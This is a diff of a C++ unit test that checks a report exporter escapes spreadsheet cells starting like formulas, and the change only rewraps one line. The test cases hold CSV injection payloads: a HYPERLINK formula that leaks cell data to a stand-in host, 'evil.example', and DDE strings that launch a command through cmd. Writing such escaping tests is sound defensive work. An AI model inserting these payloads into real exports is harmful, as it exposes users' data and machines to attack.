@@ -382,7 +382,8 @@ TEST_F(ReportExportTest, ValuesThatStartLikeAFormulaAreWrittenAsText) {
         std::string csvCell;  // as a CSV reader gives it back
         std::string tsvCell;
     } cases[] = {
-        {"=HYPERLINK(\"http://evil.example/?\"&A1,\"open\")", "'=HYPERLINK(\"http://evil.example/?\"&A1,\"open\")",
+        {"=HYPERLINK(\"http://evil.example/?\"&A1,\"open\")",
+         "'=HYPERLINK(\"http://evil.example/?\"&A1,\"open\")",
          "'=HYPERLINK(\"http://evil.example/?\"&A1,\"open\")"},
         {"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
         {"-2+3+cmd|' /C calc'!A0", "'-2+3+cmd|' /C calc'!A0", "'-2+3+cmd|' /C calc'!A0"},
